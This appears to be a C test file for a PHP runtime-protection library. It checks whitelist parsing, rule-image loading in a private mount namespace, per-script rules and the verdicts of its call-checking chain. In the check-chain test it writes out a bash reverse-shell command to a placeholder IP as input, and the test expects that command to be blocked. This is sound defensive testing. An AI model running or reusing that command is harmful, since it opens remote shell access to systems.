/* Calls the runtime library through its public header from C, the way the
 * PHP extension does: request identity, the whitelist reader and its lookups,
 * loading and releasing images, per-script rules and a few helpers. Prints
 * one line per failed check and "N passed, N failed".
 *
 * OVRA_TEST_OPTIONS names the options directories made by make_options.cmake
 * from the example rules ("file": the ".rules" image and the per-script rules;
 * "dump": the image with its mmap dump).
 *
 * The library reads its files under the fixed "/usr/share/ovra-php-opts/" and
 * offers no way to move it, so the loading checks run the way a packager's
 * test would: in a private mount namespace (root only), /usr/share is covered
 * by an overlay whose writable layer is scratch space, and each options
 * directory is bind-mounted over /usr/share/ovra-php-opts. Nothing is written
 * to the real /usr/share. Without root those checks are skipped and say so. */
#define _GNU_SOURCE

#include <stddef.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <errno.h>
#include <fcntl.h>
#include <sched.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <unistd.h>

#include "ovra.h"
#include "ovra_ext.h"

#include "options_mount.h"

#include "check.h"

static void check_str(const char* got, const char* want, const char* what) {
  int ok = got != NULL && strcmp(got, want) == 0;
  if (!ok) printf("  got \"%s\", want \"%s\"\n", got ? got : "(null)", want);
  check(ok, what);
}

/* Reads a whole file into a malloc()ed, NUL-terminated text. */
static char* slurp(const char* path) {
  FILE* f = fopen(path, "rb");
  char* text;
  long n;
  if (f == NULL) return NULL;
  fseek(f, 0, SEEK_END);
  n = ftell(f);
  fseek(f, 0, SEEK_SET);
  text = malloc((size_t)n + 1);
  if (text != NULL) text[fread(text, 1, (size_t)n, f)] = '\0';
  fclose(f);
  return text;
}

static void test_identity(void) {
  char* id;
  setenv("APPLICATION_ID", "site-01", 1);
  id = ovra_read_application_id();
  check_str(id, "site-01", "APPLICATION_ID is read");
  free(id);
  setenv("APPLICATION_ID", "bad value", 1);
  id = ovra_read_application_id();
  check_str(id, "-1", "an APPLICATION_ID with a space gives -1");
  free(id);

  ovra_set_tenant("t1");
  check_str(ovra_get_cur_tenant(), "t1", "tenant is set");
  ovra_set_cur_php_fname("/srv/a.php(12) : eval()'d code", NULL, 0);
  check_str(ovra_get_cur_php_fname(), "/srv/a.php", "script name is normalised");
  check_str(ovra_get_cur_php_fname_prefixed(), "/t1/srv/a.php", "prefixed script name");
  check(ovra_isset_cur_php_fname() != 0, "a script is set");
  ovra_set_cur_php_fname(NULL, NULL, 0);
  check(ovra_isset_cur_php_fname() == 0, "NULL clears the script");
  ovra_set_tenant("-1");
  check_str(ovra_get_cur_tenant(), "", "tenant -1 empties the tenant");
}

/* A version 4 whitelist: "/a.php" with ids 7 and 9 (ids at offset 14),
 * "/b.php" with count 0, then the default list with id 1 (ids at offset 36). */
static const unsigned char whitelist_v4[] = {
    4, 0, 0, 0,
    7, 0, '/', 'a', '.', 'p', 'h', 'p', 0, 2, 7, 0, 0, 0, 9, 0, 0, 0,
    7, 0, '/', 'b', '.', 'p', 'h', 'p', 0, 0,
    1, 0, 0, 1, 1, 0, 0, 0};

static void test_whitelist(const char* dir) {
  char wl_path[600];
  char out_path[600];
  char want[1024];
  char* text;
  const char* mark;
  void* ids = NULL;
  FILE* f;
  int fd;
  /* 8-byte aligned and zero-filled: an empty StrMap. */
  unsigned long long map[OVRA_STRMAP_SIZE / 8] = {0};

  snprintf(wl_path, sizeof wl_path, "%s/wl", dir);
  snprintf(out_path, sizeof out_path, "%s/out.yaml", dir);
  f = fopen(wl_path, "wb");
  if (f == NULL) {
    check(0, "whitelist file written");
    return;
  }
  fwrite(whitelist_v4, 1, sizeof whitelist_v4, f);
  fclose(f);

  fd = open(out_path, O_WRONLY | O_CREAT | O_TRUNC, 0600);
  ovra_read_whitelist_from_file2((StrMap*)map, wl_path, fd);
  close(fd);
  text = slurp(out_path);
  /* The addresses printed are those of the ids in the library's file buffer:
   * take the first one from the output, the second is 22 bytes behind it. */
  mark = text ? strstr(text, "warning [") : NULL;
  check(mark != NULL && sscanf(mark, "warning [%p]", &ids) == 1,
        "unaligned version 4 ids are reported with their address");
  if (ids != NULL) {
    snprintf(want, sizeof want,
             "---\n# API_VER: 4\n\"/a.php\":\n# rules bad padding warning [%p]\n- 7\n- 9\n"
             "\"/b.php\": []\n\"\":\n# rules padding ok [%p]\n- 1\n...\n",
             ids, (void*)((char*)ids + 22));
    check_str(text, want, "YAML output of a version 4 file");
  }
  free(text);

  ovra_set_cur_php_fname("/a.php", (StrMap*)map, 0);
  check(ovra_isset_cur_php_fname() != 0, "script set with an explicit whitelist map");
  ovra_free_rules_whitelist((StrMap*)map);
  check(map[0] == 0 && map[1] == 0 && map[2] == 0 && map[3] == 0,
        "ovra_free_rules_whitelist zeroes the map");
  ovra_free_wl_buffer();
  ovra_set_cur_php_fname(NULL, NULL, 0);
}

/* The header's words for a whitelist a host reads itself: storage from
 * OvraStrMapStorage, the entries found through the lookups, the current
 * script's entry and the exemption test. */
static void test_whitelist_lookups(const char* dir) {
  char wl_path[600];
  OvraStrMapStorage storage;
  StrMap* map;
  const unsigned char* a;
  const unsigned char* b;
  FILE* f;

  check(sizeof(OvraStrMapStorage) == OVRA_STRMAP_SIZE && _Alignof(OvraStrMapStorage) == 8,
        "map storage has the size and alignment of a map");
  check(ovra_strmap_init(NULL) == NULL, "no storage gives no map");
  memset(&storage, 0xa5, sizeof storage);
  map = ovra_strmap_init(&storage);
  check(map != NULL && ovra_whitelist_lookup(map, "/a.php") == NULL,
        "a map made from used storage is empty");

  snprintf(wl_path, sizeof wl_path, "%s/wl4", dir);
  f = fopen(wl_path, "wb");
  if (f == NULL) {
    check(0, "whitelist file written");
    return;
  }
  fwrite(whitelist_v4, 1, sizeof whitelist_v4, f);
  fclose(f);
  ovra_read_whitelist_from_file(map, wl_path);
  check(ovra_wl_api_version() == 4, "layout version of the file read");

  a = ovra_whitelist_lookup(map, "/a.php");
  b = ovra_whitelist_lookup(map, "/b.php");
  check(a != NULL && ovra_wl_entry_lists(a, 7, 0) && ovra_wl_entry_lists(a, 9, 0) &&
            !ovra_wl_entry_lists(a, 8, 0),
        "the entry of /a.php lists 7 and 9 only");
  check(b != NULL && !ovra_wl_entry_lists(b, 7, 1), "an entry of count 0 lists nothing");
  check(ovra_whitelist_lookup(map, "/c.php") == NULL && ovra_whitelist_lookup(NULL, "/a.php") == NULL &&
            ovra_whitelist_lookup(map, NULL) == NULL,
        "no entry for an unknown script, a NULL map or a NULL script");
  check(ovra_wl_entry_lists(ovra_get_default_wl_entry(), 1, 0) &&
            !ovra_wl_entry_lists(ovra_get_default_wl_entry(), 7, 0),
        "the default entry lists 1");

  ovra_set_cur_php_fname("/a.php", map, 0);
  check(ovra_get_cur_wl_entry() == a, "the current script's entry is the one looked up");
  check(ovra_rule_whitelisted(9) && ovra_rule_whitelisted(1) && !ovra_rule_whitelisted(8),
        "/a.php: its own ids and the default ones are whitelisted");
  ovra_set_cur_php_fname("/c.php", map, 0);
  check(ovra_get_cur_wl_entry() == NULL && ovra_rule_whitelisted(1) && !ovra_rule_whitelisted(7),
        "a script without entry: the default ids only");

  ovra_free_rules_whitelist(map);
  check(ovra_get_cur_wl_entry() == NULL && ovra_get_default_wl_entry() == NULL &&
            !ovra_rule_whitelisted(1),
        "releasing the whitelist forgets both entries");
  ovra_set_cur_php_fname(NULL, NULL, 0);
}

/* The region ovra_restore_from_options() returns is the caller's: released
 * with the function it stored, it is not released again by
 * ovra_free_global_copy(), and it leaves a loaded copy alone. */
static void test_restored_region(const char* options) {
  static const char* const kinds[] = {"file", "dump"};
  char dir[600];
  char want[700];
  size_t i;
  for (i = 0; i < sizeof kinds / sizeof kinds[0]; ++i) {
    OvraImageRelease release = NULL;
    void* image;
    GlobalData* root;
    snprintf(dir, sizeof dir, "%s/%s", options, kinds[i]);
    snprintf(want, sizeof want, "%s/.rules", OPTIONS_DIR);
    printf("options directory %s\n", dir);
    check(use_options_dir(dir), "options directory mounted");

    image = ovra_restore_from_options(&release);
    check(image != NULL && release != NULL, "an image is restored with its release");
    check_str(ovra_get_current_db_path(), want, "the chosen pair is the current database path");
    check(ovra_get_global_data() == NULL, "the restored region is not the loaded copy");
    if (image != NULL && release != NULL) release(image);
    ovra_free_global_copy(); /* aborted with a double free when both released it */

    check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded");
    root = ovra_get_global_data();
    check(root != NULL && ovra_get_current_db_sig() != 0, "the copy has its root and signature");
    release = NULL;
    image = ovra_restore_from_options(&release);
    check(image != NULL && ovra_get_global_data() == root, "a restore leaves the loaded copy alone");
    if (image != NULL && release != NULL) release(image);
    check(ovra_get_global_data() == root && ovra_get_current_db_sig() != 0,
          "the loaded copy outlives the released region");
    ovra_free_global_copy();
    check(ovra_get_global_data() == NULL, "the copy is released");
  }

  /* ovra_restore_dump() makes the region the loaded image, which
   * ovra_free_global_copy() releases (a loaded copy goes first). */
  snprintf(want, sizeof want, "%s/file/.rules", options);
  check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded before the restore");
  check(ovra_restore_dump(want, 0) == OVRA_RESTORE_ATTEMPTED, "a restore under the lock");
  check(ovra_get_global_data() == NULL, "the copy loaded before is released first");
  ovra_free_global_copy();

  snprintf(dir, sizeof dir, "%s/empty-options", scratch);
  check(mkdir(dir, 0755) == 0 && use_options_dir(dir), "an empty options directory mounted");
  check(ovra_restore_dump(want, 0) == OVRA_RESTORE_NO_LOCK_FILE, "no lock file, no restore");
  check(ovra_make_global_copy(NULL) == OVRA_COPY_NO_IMAGE, "nothing installed there");
}

/* The rules of one host script of the example rules, walked from C. */
static void test_script_rules(const char* options) {
  static const int64_t want[] = {5001, 5002};
  const char* script = "/var/www/site/wp-login.php";
  char dir[600];
  int token = 0;
  int other = 0;
  size_t n = 0;
  int in_order = 1;
  ScriptRuleSet* set;
  const Rule* rule;

  snprintf(dir, sizeof dir, "%s/file", options);
  check(use_options_dir(dir), "options directory mounted");
  check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded with its script list");
  set = ovra_get_script_rules(script, &token, 0);
  check(set != NULL, "the script has rules");
  for (rule = ovra_script_rules_first(set); rule != NULL; rule = ovra_rule_next(rule)) {
    if (n >= sizeof want / sizeof want[0] || ovra_rule_id(rule) != want[n]) in_order = 0;
    ++n;
  }
  check(in_order && n == sizeof want / sizeof want[0], "its rules are 5001 and 5002, in order");
  check(ovra_get_script_rules("/var/www/site/index.php", &other, 1) == NULL,
        "another script has none");
  check(ovra_script_rules_first(NULL) == NULL && ovra_rule_next(NULL) == NULL &&
            ovra_rule_id(NULL) == 0,
        "NULL is answered with nothing");
  ovra_free_global_copy();
}

static void test_paths_and_helpers(void) {
  char buf[4096];
  char sha[65];
  check_str(ovra_whitelist_path(buf, sizeof buf, "t1"),
            "/usr/share/ovra-php-opts/applications/t1_rules_whitelist", "tenant whitelist path");
  check_str(ovra_whitelist_path(buf, sizeof buf, NULL), "/usr/share/ovra-php-opts/rules_whitelist",
            "global whitelist path");
  check_str(ovra_whitelist_path(buf, 10, "t1"), "/usr/share/ovra-php-opts/rules_whitelist",
            "a path that does not fit gives the global path");
  ovra_get_sha256("abc", sha);
  check_str(sha, "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad",
            "SHA-256 of abc");
  check_str(ovra_version(), OVRA_VERSION_STRING, "library version matches the header");
}

static int hooked_seen;
static void count_hooked(const char* name, const void* value, int in_checks, int in_loggers,
                         const OvraDbRuleSet* rule_set) {
  (void)in_loggers;
  /* Image mode: no rule set. */
  if (name != NULL && value != NULL && in_checks == 1 && rule_set == NULL) ++hooked_seen;
}

/* Verdicts as the host receives them, in the record layout it was built
 * against. */
static void test_check_chain(const char* options) {
  char dir[600];
  char attack[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
  char benign[] = "ls -l";
  CheckResult r;
  check(sizeof(CheckResult) == 40 && offsetof(CheckResult, rule_id) == 8 &&
            offsetof(CheckResult, description) == 16 &&
            offsetof(CheckResult, recognizer_name) == 24 &&
            offsetof(CheckResult, block_mode) == 32,
        "CheckResult has its pinned layout");
  check(ovra_check_chain_ready() == 0, "nothing to judge by before a load");
  snprintf(dir, sizeof dir, "%s/file", options);
  check(use_options_dir(dir), "options directory mounted");
  check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded for the checks");
  check(ovra_check_chain_ready() == 1, "rules to judge by");
  ovra_set_cur_php_fname("/var/www/site/index.php", NULL, 1);
  ovra_free_func_params_new();
  ovra_check_chain(NULL, &r, 0, "system", attack, sizeof attack - 1, 0, 0);
  check(r.detected == 1 && r.rule_id == 1001 && r.recognizer == OVRA_RECOGNIZER_COMMON &&
            r.block_mode == OVRA_BLOCK && r.description != NULL,
        "a reverse shell is blocked by rule 1001");
  check_str(r.recognizer_name, "Common recognizer", "the recognizer's name");
  check(ovra_result_action(&r, OVRA_ACTION_BLOCK) == OVRA_ACTION_BLOCK, "its action is carried out");
  check_str(ovra_action_name(OVRA_ACTION_NO_ACTION), "no_action", "action names");
  ovra_check_chain(NULL, &r, 0, "system", benign, sizeof benign - 1, 0, 0);
  check(r.detected == 0 && r.recognizer_name == NULL, "a benign call has no verdict");
  ovra_check_chain(NULL, &r, 1, "system", benign, sizeof benign - 1, 0, 0);
  check(r.detected == 1 && r.recognizer == OVRA_RECOGNIZER_LOG && r.rule_id == 0,
        "with log_flag it gets the log verdict");
  {
    /* The one call a host makes per hooked call: the arguments in, the action out. */
    static const char shell[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
    OvraArg args[2];
    OvraCall call;
    OvraJudgement j;
    args[0].data = shell;
    args[0].length = sizeof shell - 1;
    args[1].data = NULL;
    args[1].length = 0;
    memset(&call, 0, sizeof call);
    call.function = "system";
    call.args = args;
    call.arg_count = 2;
    check(ovra_judge_call(&call, &j) == OVRA_JUDGE_OK, "the judge takes the call");
    check(j.action == OVRA_JUDGED_BLOCK && j.rule_id == 1001 && j.unjudged == OVRA_UNJUDGED_NO,
          "the judge refuses the reverse shell");
    /* The chain marks the subject (as ovra_check_chain marked `attack`); the
     * judge reports the mark and leaves the host's bytes, here read-only. */
    check(j.subject_mark == 'B', "the subject's mark is reported");
    check_str(ovra_judged_action_name(j.action), "block", "judged action names");
    call.function = "no_such_function";
    check(ovra_judge_call(&call, &j) == OVRA_JUDGE_OK && j.unjudged == OVRA_UNJUDGED_NOT_HOOKED &&
              j.action == OVRA_JUDGED_NONE,
          "a function the rules do not hook is not judged");
    check(ovra_judge_call(NULL, &j) == OVRA_JUDGE_BAD_CALL, "no call, no judgement");
  }
  hooked_seen = 0;
  ovra_func_foreach(count_hooked);
  check(hooked_seen > 0, "the hooked functions are offered");
  ovra_set_cur_php_fname(NULL, NULL, 1);
  ovra_free_global_copy();
  check(ovra_check_chain_ready() == 0, "nothing to judge by after the release");
}

int main(void) {
  const char* base = getenv("OVRA_TEST_TMP");
  const char* options = getenv("OVRA_TEST_OPTIONS");
  char* dir = scratch;
  char cmd[600];
  if (base == NULL || *base == '\0') base = "/tmp";
  mkdir(base, 0700);
  snprintf(scratch, sizeof scratch, "%s/c_abi.XXXXXX", base);
  if (mkdtemp(scratch) == NULL) {
    perror("mkdtemp");
    return 1;
  }
  test_identity();
  test_whitelist(dir);
  test_whitelist_lookups(dir);
  if (options != NULL && *options != '\0') {
    if (geteuid() == 0) {
      test_restored_region(options);
      test_script_rules(options);
      test_check_chain(options);
      drop_options_dir();
    } else {
      printf("skipped: loading from the options directory needs root (a private mount namespace)\n");
    }
  } else {
    check(0, "OVRA_TEST_OPTIONS names the options directories");
  }
  test_paths_and_helpers();
  snprintf(cmd, sizeof cmd, "rm -rf '%s'", dir);
  if (system(cmd) != 0) printf("could not remove %s\n", dir);
  printf("%d passed, %d failed\n", passed, failed);
  return failed == 0 ? 0 : 1;
}
